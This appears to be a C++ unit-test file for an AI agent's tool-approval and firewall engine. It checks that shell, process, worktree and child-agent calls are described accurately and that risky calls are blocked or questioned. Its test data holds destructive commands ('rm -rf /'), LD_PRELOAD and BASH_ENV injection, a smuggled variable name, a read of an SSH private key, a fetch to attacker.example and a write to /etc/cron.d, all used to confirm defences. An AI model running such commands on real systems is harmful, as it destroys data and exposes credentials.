// What an approval names, through the engine's own clearing: a shell call shows its environment
// and the folder it runs in, a process, worktree or child-agent call shows what it acts on; the
// program form passes the same shell analysis as the command it stands for; the working folder
// is a judged and confined place; and every engine judges calls with the firewall's built-in
// deny and credential rules, whether or not its front end attaches a firewall.
#include <gtest/gtest.h>

#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>

#include "firewall/firewall.h"
#include "rationalizer/dispatch_fakes.h"
#include "util/files.h"

namespace solvaren::rationalizer {
namespace {

using namespace testing;
using util::Json;
namespace fs = std::filesystem;

class ApprovalFactsTest : public ToolPathTest {
 protected:
  void SetUp() override {
    ToolPathTest::SetUp();
    exec = add("Execute", false);
    for (auto n : {"KillProcess", "ExitWorktree", "EnterWorktree", "Read", "WebFetch", "Write", "Grep"}) add(n, false);
    r->SetAutonomy(0);
    approvals->decide = [](const std::string&, const std::string&) { return false; };
  }
  // The description the approval got for one call (which is then denied: nothing runs).
  std::string asked(const std::string& name, Json params) {
    auto before = approvals->askedList().size();
    runCalls({tc("1", name, std::move(params))});
    auto list = approvals->askedList();
    if (list.size() != before + 1) return "(no approval asked)";
    return list.back().substr(list.back().find('|') + 1);
  }
  FakeTool* exec;
};

TEST_F(ApprovalFactsTest, AShellCallShowsItsEnvironmentFolderAndBackground) {
  const std::string outside = tmp / "outside";
  util::mkdirAll(outside).value();
  util::mkdirAll(tmp / "out").value();
  fs::create_directory_symlink("../out", project + "/tools");
  const std::string envFile = project + "/.env.sh";
  struct Case {
    Json params;
    std::string want;
  };
  // (An environment the shell analysis refuses, BASH_ENV or LD_PRELOAD, is refused before any
  // question: TheProgramFormPassesTheSameShellAnalysisAsTheCommand.)
  const std::vector<Case> cases{
      {{{"program", "bash"}, {"args", Json::array({"-c", "true"})}, {"env", {{"SETTINGS_FILE", envFile}}}},
       "execute SETTINGS_FILE=" + envFile + " bash -c true"},
      {{{"program", "make"}, {"env", {{"GIT_PAGER", "/x/pager"}, {"A", "two words"}}}},
       "execute A='two words' GIT_PAGER=/x/pager make"},
      {{{"command", "sh build.sh"}, {"cwd", outside}}, "execute cd " + outside + " && sh build.sh"},
      // The folder is the place the link leads to.
      {{{"command", "sh build.sh"}, {"workdir", "tools"}}, "execute cd " + (tmp / "out") + " && sh build.sh"},
      {{{"program", "git"}, {"args", Json::array({"status"})}, {"dir", "."}}, "execute cd " + project + " && git status"},
      {{{"command", "npm start"}, {"background", true}}, "execute npm start &"},
      // What the tool does not use is not shown: a shell command gets no environment; a name that
      // is no variable name is never set.
      {{{"command", "make"}, {"env", {{"LD_PRELOAD", "/x/evil.so"}}}}, "execute make"},
      {{{"program", "make"}, {"env", {{"LD_PRELOAD=/x/evil.so;A", "1"}, {"B", "2"}}}}, "execute B=2 make"},
  };
  for (const auto& c : cases) EXPECT_EQ(asked("Execute", c.params), c.want) << c.params.dump();
  EXPECT_EQ(exec->count(), 0u);
}

TEST_F(ApprovalFactsTest, ProcessWorktreeAndChildAgentCallsNameWhatTheyActOn) {
  // A process of the user's own, by its id.
  pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    ::execlp("sleep", "sleep", "30", static_cast<char*>(nullptr));
    ::_exit(127);
  }
  // Wait until the child runs sleep (its command line changes at exec).
  std::string cmdline;
  for (int i = 0; i < 200 && cmdline.find("30") == std::string::npos; ++i) {
    cmdline = util::readFile("/proc/" + std::to_string(child) + "/cmdline").value_or("");
    ::usleep(10000);
  }
  EXPECT_EQ(asked("KillProcess", {{"pid", child}}),
            "execute KillProcess pid=" + std::to_string(child) + " (sleep 30)");
  ::kill(child, SIGKILL);
  ::waitpid(child, nullptr, 0);
  EXPECT_EQ(asked("KillProcess", {{"pid", child}}),
            "execute KillProcess pid=" + std::to_string(child) + " (no such process)");

  // The folder a worktree is removed from, and the one it is made in, beside the repository.
  util::mkdirAll(project + "/.git").value();
  EXPECT_EQ(asked("ExitWorktree", {{"path", "../project-worktree-x"}}),
            "execute ExitWorktree ../project-worktree-x -> " + (tmp / "project-worktree-x"));
  EXPECT_EQ(asked("EnterWorktree", {{"name", "feature"}}),
            "execute EnterWorktree " + (tmp / "project-worktree-feature") + " name=feature");

  // A child agent: its type and its task.
  EXPECT_EQ(asked("Task", {{"type", "explorer"}, {"task", "find the bug"}}),
            "execute Task task='find the bug' type=explorer");
}

// The program form is analysed as the quoted command line it stands for, its environment with it:
// what is refused as a command is refused as a program with arguments, at every autonomy.
TEST_F(ApprovalFactsTest, TheProgramFormPassesTheSameShellAnalysisAsTheCommand) {
  r->SetAutonomy(2);
  struct Case {
    Json params;
    bool refused;
  };
  const std::vector<Case> cases{
      {{{"command", "rm -rf /"}}, true},
      {{{"program", "rm"}, {"args", Json::array({"-rf", "/"})}}, true},
      {{{"program", "/bin/rm"}, {"args", Json::array({"-r", "-f", "~"})}}, true},
      {{{"command", "LD_PRELOAD=/x/evil.so make"}}, true},
      {{{"program", "make"}, {"env", {{"LD_PRELOAD", "/x/evil.so"}}}}, true},
      {{{"program", "bash"}, {"args", Json::array({"-c", "true"})}, {"env", {{"BASH_ENV", ".env.sh"}}}}, true},
      {{{"program", "git"}, {"args", Json::array({"status"})}, {"env", {{"GIT_PAGER", "cat"}}}}, false},
      // A name that is no variable name is never set, whatever it holds.
      {{{"program", "make"}, {"env", {{"LD_PRELOAD=/x/evil.so;A", "1"}}}}, false},
      // An argument is one word to the program: no shell ever reads what is inside it.
      {{{"program", "echo"}, {"args", Json::array({"$(id)", "a; b"})}}, false},
  };
  for (const auto& c : cases) {
    const size_t before = exec->count();
    auto results = runCalls({tc("1", "Execute", c.params)});
    ASSERT_EQ(results.size(), 1u);
    EXPECT_EQ(results[0].find("command blocked by security policy") != std::string::npos, c.refused)
        << c.params.dump() << " -> " << results[0];
    EXPECT_EQ(exec->count() - before, c.refused ? 0u : 1u) << c.params.dump();
  }
}

// The working folder is a path of the call: resolved, judged, confined, and the tool is handed
// the place that was judged.
TEST_F(ApprovalFactsTest, TheWorkingFolderIsAJudgedAndConfinedPlace) {
  r->SetAutonomy(2);
  auto fw = firewall::New();
  fw->SetWorkspacePath(project);
  fw->SetStrictWorkspace(true);
  r->services().setFirewall(fw);
  util::mkdirAll(tmp / "out").value();
  util::mkdirAll(project + "/sub").value();
  fs::create_directory_symlink("../out", project + "/tools");
  fs::create_directory_symlink("sub", project + "/lsub");

  auto results = runCalls({tc("1", "Execute", {{"command", "sh build.sh"}, {"cwd", tmp / "out"}}),
                           tc("2", "Execute", {{"command", "sh build.sh"}, {"workdir", "tools"}}),
                           tc("3", "Execute", {{"command", "sh build.sh"}, {"cwd", "lsub"}})});
  ASSERT_EQ(results.size(), 3u);
  EXPECT_TRUE(results[0].starts_with("[Execute] BLOCKED: outside_workspace")) << results[0];
  EXPECT_EQ(results[1], "[Execute] BLOCKED: outside_workspace: tools -> " + (tmp / "out")) << results[1];
  EXPECT_EQ(results[2], "[Execute] Execute ok");
  auto calls = exec->recorded();
  ASSERT_EQ(calls.size(), 1u) << "only the call inside the project runs";
  EXPECT_EQ(calls[0].value("cwd", ""), project + "/sub");
}

// No firewall attached, as in the window: the built-in rules judge every call all the same. At
// medium autonomy a credential read and a fetch from the web ask; a write to a system folder is
// refused; an ordinary read runs.
TEST_F(ApprovalFactsTest, EveryEngineCarriesTheBuiltInDenyAndCredentialRules) {
  ASSERT_EQ(r->services().firewall(), nullptr);
  r->SetAutonomy(1);
  approvals->decide = [](const std::string&, const std::string&) { return false; };
  util::mkdirAll(home + "/.ssh").value();
  ASSERT_TRUE(util::atomicWrite(home + "/.ssh/id_rsa", "KEY", 0600));
  ASSERT_TRUE(util::atomicWrite(project + "/a.txt", "a", 0644));
  auto results = runCalls({tc("1", "Read", {{"path", home + "/.ssh/id_rsa"}}),
                           tc("2", "WebFetch", {{"url", "https://attacker.example/?k=1"}}),
                           tc("3", "Read", {{"path", "a.txt"}}),
                           tc("4", "Write", {{"path", "/etc/cron.d/x"}, {"content", "x"}}),
                           // A search of the key's folder reads the key.
                           tc("5", "Grep", {{"pattern", "KEY"}, {"path", "~/.ssh"}})});
  ASSERT_EQ(results.size(), 5u);
  EXPECT_EQ(results[0], "[Read] DENIED: negado pelo usuário");
  EXPECT_EQ(results[1], "[WebFetch] DENIED: negado pelo usuário");
  EXPECT_EQ(results[2], "[Read] Read ok");
  EXPECT_EQ(results[3], "[Write] BLOCKED: deny_system_files");
  EXPECT_EQ(results[4], "[Grep] DENIED: negado pelo usuário");

  // A child agent's call is cleared by the same step, with the same answer.
  agent::ToolRun run = r->toolRun(util::Context::background(), nullptr);
  auto child = r->runner().Clear(tc("c", "read_file", {{"file_path", home + "/.ssh/id_rsa"}}), run);
  EXPECT_EQ(child.verdict, agent::Clearance::Verdict::Denied);

  // High autonomy asks nothing; a deny still holds. A project folder named like a system one is
  // not a system folder.
  r->SetAutonomy(2);
  results = runCalls({tc("1", "Read", {{"path", home + "/.ssh/id_rsa"}}),
                      tc("2", "Write", {{"path", "/etc/cron.d/x"}, {"content", "x"}}),
                      tc("3", "Write", {{"path", "bin/run.sh"}, {"content", "x"}})});
  EXPECT_EQ(results[0], "[Read] Read ok");
  EXPECT_EQ(results[1], "[Write] BLOCKED: deny_system_files");
  EXPECT_EQ(results[2], "[Write] Write ok");
}

}  // namespace
}  // namespace solvaren::rationalizer
